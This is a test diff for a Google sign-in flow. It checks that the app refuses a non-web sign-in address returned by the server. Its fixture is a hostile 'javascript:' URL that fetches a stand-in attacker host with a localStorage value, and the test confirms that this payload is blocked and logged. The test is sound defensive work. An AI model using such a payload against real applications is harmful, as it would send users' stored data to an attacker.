@@ -350,4 +350,26 @@ describe('Continue with Google', () => {
     ]);
     expect(sheet.events.at(-1)).toBe(`snack ${snack}`);
   });
+
+  it.each([
+    ['after a device failure', unavailable],
+    [
+      'after a closed device dialog',
+      () => Promise.reject(new GoogleSignInError(GOOGLE_SIGN_IN_CANCELED, 'x')),
+    ],
+  ])('refuses a sign-in address that is not a web address %s', async (_, google) => {
+    vi.spyOn(console, 'warn').mockImplementation(() => {});
+    peer.script('POST', '/api/auth/oauth/google/device', {
+      body: { id: 'f1', authUrl: 'javascript:fetch("https://evil.test/?"+localStorage.key(0))' },
+    });
+    const sheet = openSheet(google);
+    await sheet.model.loginWithGoogle();
+    expect(sheet.launcher.opened).toEqual([]);
+    expect(sheet.model.state.errorText).toBe(en.socialSignInAddressInvalid);
+    expect(sheet.events.at(-1)).toBe(`snack ${en.socialSignInAddressInvalid}`);
+    expect(polls()).toBe(0);
+    expect(vi.mocked(console.warn).mock.calls.map((c) => String(c[0]))).toEqual([
+      '[Security] refused outside address (sign-in): scheme=javascript',
+    ]);
+  });
 });
